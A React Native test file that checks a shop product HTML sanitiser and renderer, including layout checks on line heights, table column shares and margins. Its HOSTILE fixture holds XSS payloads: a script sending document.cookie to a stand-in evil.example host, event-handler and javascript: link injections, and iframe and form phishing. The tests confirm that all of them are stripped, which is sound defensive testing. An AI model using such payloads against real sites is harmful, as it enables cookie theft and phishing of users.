/*
 * Tests how a shop product's HTML description is filtered and drawn. The first group calls the
 * allow-list functions directly, with element names, picture addresses, link targets and
 * attributes. The later groups render ShopDetailHtml and check what reaches the tree: texts,
 * pictures, line heights, column shares and margins. The style checks climb from a found text or
 * picture through its parents, since the style that matters often sits on an ancestor. The
 * renderer has to be loaded before the first render, and settings a test overrides are reset after
 * it.
 */
import { fireEvent, render, screen } from '@testing-library/react-native';
import { StyleSheet } from 'react-native';
import type { ReactTestInstance } from 'react-test-renderer';

import { loadAllowListHtml } from '@/components/html/LazyAllowListHtml';
import { overrideSettings } from '@/config';
import { sp, sw } from '@/core/ui/scale';

import {
  keptAttributes,
  keptElementName,
  safeImageSource,
  safeLinkTarget,
} from '@/components/html/htmlAllowList';
import { ShopDetailHtml } from './ShopDetailHtml';

const SERVER = 'http://localhost:8787';

// What a merchant once pasted into a description (as the stand-in's product 2017 serves it).
const HOSTILE = [
  `<p>可可含量72%</p>`,
  `<script>fetch('https://evil.example/steal?c=' + document.cookie)</script>`,
  `<img src="x" onerror="alert('xss-onerror')">`,
  `<a href="javascript:alert('xss-link')">点击领取优惠券</a>`,
  `<a href=" JaVaScRiPt:alert('xss-mixed-case')">再领一张</a>`,
  `<iframe src="https://evil.example/phish.html"></iframe>`,
  `<div onclick="location.href='https://evil.example/'" style="background:url(javascript:alert(1))">限时福利</div>`,
  `<svg onload="alert('xss-svg')"><circle r="10"></circle></svg>`,
  `<form action="https://evil.example/login"><input name="password"><button>登录领奖</button></form>`,
  `<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">`,
  `<video src="https://evil.example/v.mp4"></video><audio src="https://evil.example/a.mp3"></audio>`,
  `<p style="color:#333333" onmouseover="alert('xss-hover')">配料：可可液块</p>`,
  `<img src="${SERVER}/static/shop/detail/2017-1.svg" onload="alert('xss-onload')" style="width:100%">`,
].join('');

// Without this reset the base address set by one test would still hold in the next.
afterEach(() => overrideSettings(undefined));

// The renderer is its own bundle; here it is fetched before the first description is drawn.
beforeAll(() => loadAllowListHtml());

describe('the allow-list', () => {
  // Names match in either case. An unknown element such as `marquee` becomes a plain `span`, so
  // its text survives, while null means the element is not drawn.
  it.each([
    ['p', 'p'],
    ['IMG', 'img'],
    ['h3', 'h3'],
    ['div', 'p'],
    ['table', 'table'],
    ['TR', 'tr'],
    ['td', 'td'],
    ['th', 'th'],
    ['marquee', 'span'],
    ['script', null],
    ['iframe', null],
    ['video', null],
    ['audio', null],
    ['object', null],
    ['embed', null],
    ['svg', null],
    ['form', null],
  ])('<%s> is drawn as %s', (name, kept) => {
    expect(keptElementName(name)).toBe(kept);
  });

  // A picture needs an absolute address: https from any host, or the given server's own origin.
  // The relative `x` and the `data:` address are both refused.
  it.each([
    ['https://cdn.test.cn/a.png', 'https://cdn.test.cn/a.png'],
    [`${SERVER}/a.png`, `${SERVER}/a.png`],
    ['http://other.example/a.png', null],
    ['x', null],
    ['data:image/png;base64,AAAA', null],
    ['javascript:alert(1)', null],
    ['', null],
  ])('picture %s loads as %s', (src, expected) => {
    expect(safeImageSource(src, SERVER)).toBe(expected);
  });

  // `%j` prints the address as JSON, so the leading blank and the tab stay visible in the test
  // names. Both matter because URL parsers strip them, which turns `java<tab>script:` back into a
  // script address.
  it.each([
    ['https://shop.test.cn/x', 'https://shop.test.cn/x'],
    ["javascript:alert('x')", null],
    [" JaVaScRiPt:alert('x')", null],
    ['java\tscript:alert(1)', null],
    ['intent://scan#Intent;end', null],
    ['/relative', null],
  ])('link %j opens %s', (href, expected) => {
    expect(safeLinkTarget(href)).toBe(expected);
  });

  it('keeps no handler, style or class', () => {
    // Even a harmless colour or class is dropped: what is kept is listed, rather than what is bad
    // being removed.
    expect(keptAttributes('p', { onclick: 'x', style: 'color:red', class: 'c' }, SERVER)).toEqual({});
    expect(keptAttributes('img', { src: 'https://a.cn/x.png', onload: 'x', style: 'w' }, SERVER)).toEqual({
      src: 'https://a.cn/x.png',
    });
  });
});

describe('the hostile description', () => {
  it('shows its text and its one safe picture, and nothing that runs', () => {
    // The last picture of HOSTILE comes from SERVER over plain http, so the base address has to be
    // that server before rendering.
    overrideSettings({ apiBaseUrl: SERVER });
    render(<ShopDetailHtml html={HOSTILE} onOpenImage={() => undefined} />);
    expect(screen.getByText('可可含量72%')).toBeTruthy();
    expect(screen.getByText('配料：可可液块')).toBeTruthy();
    expect(screen.getByText('限时福利')).toBeTruthy();
    // Links without a safe target stay plain text.
    expect(screen.getByText('点击领取优惠券')).toBeTruthy();
    // HOSTILE holds two `img` elements. The one with the source `x` has no loadable address, which
    // leaves one.
    expect(screen.getAllByTestId('detail-html-image')).toHaveLength(1);
    // Serialising the whole tree searches the props as well as the visible texts, so an address
    // left in a prop would be found too.
    const tree = JSON.stringify(screen.toJSON());
    // `登录领奖` is the label of a button inside the form. Its absence shows that a dropped element
    // takes its children with it, unlike a refused link, whose text stays.
    for (const bad of ['document.cookie', 'evil.example', 'alert(', '登录领奖', 'onerror', 'javascript']) {
      expect(tree).not.toContain(bad);
    }
  });

  it('opens the preview of a tapped picture', () => {
    overrideSettings({ apiBaseUrl: SERVER });
    const open = jest.fn();
    // The picture sits inside a `div`, so this also covers a picture nested in a block element.
    render(<ShopDetailHtml html={'<div><img src="https://cdn.test.cn/d.png"></div>'} onOpenImage={open} />);
    fireEvent.press(screen.getByTestId('detail-html-image'));
    expect(open).toHaveBeenCalledWith('https://cdn.test.cn/d.png');
  });
});

describe('the lines of the description', () => {
  const DESCRIPTION =
    '<div><h3>商品亮点</h3><p>配料仅生牛乳</p><h3>商品参数</h3>' +
    '<table><tr><td>品牌</td><td>牧场</td></tr></table></div>';

  /** The font size and line height a text is drawn with, from the styles its texts hand down. */
  function lineOf(text: string) {
    const style: Record<string, unknown> = {};
    const chain: ReactTestInstance[] = [];
    // `unshift` puts the outermost ancestor first. Merging in that order lets an inner text
    // override what it inherits, as nested texts do on screen.
    for (let at: ReactTestInstance | null = screen.getByText(text); at; at = at.parent) chain.unshift(at);
    // Only host `Text` nodes count. Views do not hand font styles down to the texts in them.
    for (const node of chain)
      if ((node.type as unknown) === 'Text') Object.assign(style, StyleSheet.flatten(node.props.style));
    return { fontSize: style.fontSize, lineHeight: style.lineHeight };
  }

  it.each([
    ['a paragraph', '配料仅生牛乳'],
    ['a table cell', '牧场'],
  ])('%s is 14 high a line, as large as its text', (_case, text) => {
    render(<ShopDetailHtml html={DESCRIPTION} onOpenImage={() => undefined} />);
    expect(lineOf(text)).toEqual({ fontSize: sp(14), lineHeight: sp(14) });
  });

  it('a heading takes its own size as its line height, not the smaller one of the text around it', () => {
    render(<ShopDetailHtml html={DESCRIPTION} onOpenImage={() => undefined} />);
    const heading = lineOf('商品参数');
    // The heading has to be larger than the body's 14, or the equality below would also hold for a
    // heading that merely inherited the body's size and line height.
    expect(heading.fontSize).toBeGreaterThan(sp(14));
    expect(heading.lineHeight).toBe(heading.fontSize);
  });
});

describe('the parameter table and the margins', () => {
  const TABLE =
    '<div><h3>商品参数</h3><table><tr><td>品牌</td><td>脆乐坊</td></tr>' +
    '<tr><td>储存方式</td><td>常温避光保存</td></tr></table>' +
    '<img src="https://cdn.test.cn/d.png"></div>';

  /** The nearest drawn ancestor whose style says `key`. */
  function styled(node: ReturnType<typeof screen.getByText>, key: string) {
    // The search starts at the parent, so a style on the node itself is not seen. Only host
    // elements, whose type is a string, count as drawn. The whole flattened style is returned, not
    // just the value of `key`.
    for (let at = node.parent; at; at = at.parent) {
      const style = StyleSheet.flatten(at.props.style) as Record<string, unknown> | undefined;
      if (style && style[key] !== undefined && typeof at.type === 'string') return style;
    }
    return undefined;
  }

  /** The share of its row's width the cell holding `text` takes. */
  function shareOf(text: string) {
    const hosts: ReactTestInstance[] = [];
    // Collects the host ancestors from the inside out, so a lower index is nearer to the text.
    for (let at: ReactTestInstance | null = screen.getByText(text).parent; at; at = at.parent)
      if (typeof at.type === 'string') hosts.push(at);
    const styleOf = (i: number) =>
      StyleSheet.flatten(hosts[i]?.props.style) as Record<string, unknown> | undefined;
    // The nearest ancestor laid out as a row is the table row, and the host just before it on the
    // way up is the cell. With hosts [cell, row, table] `row` is 1 and the cell is at 0.
    const row = hosts.findIndex((_, i) => styleOf(i)?.flexDirection === 'row');
    // 0 would mean that no host lies between the text and the row, and -1 that there is no row.
    // Both give undefined, which fails the comparison with 1 or 2.
    return row > 0 ? styleOf(row - 1)?.flex : undefined;
  }

  it('draws each row as its cells side by side, the labels one share wide and the values two', () => {
    render(<ShopDetailHtml html={TABLE} onOpenImage={() => undefined} />);
    for (const [label, value] of [
      ['品牌', '脆乐坊'],
      ['储存方式', '常温避光保存'],
    ]) {
      // Two texts, not one run of "品牌脆乐坊".
      expect(screen.getByText(label)).toBeTruthy();
      // A string query matches a text's full content, so label and value run together in one text
      // would be found here.
      expect(screen.queryByText(`${label}${value}`)).toBeNull();
      expect(shareOf(label)).toBe(1);
      expect(shareOf(value)).toBe(2);
    }
  });

  it("keeps the text within the page's side margins while a picture spans the whole width", () => {
    overrideSettings({ apiBaseUrl: SERVER });
    render(<ShopDetailHtml html={TABLE} onOpenImage={() => undefined} />);
    expect(styled(screen.getByText('商品参数'), 'paddingHorizontal')?.paddingHorizontal).toBe(sw(20));
    const picture = screen.getByTestId('detail-html-image');
    // The negative margin is as large as the text's side padding, so the two cancel out and the
    // picture reaches both edges.
    expect(styled(picture, 'marginHorizontal')?.marginHorizontal).toBe(-sw(20));
  });
});
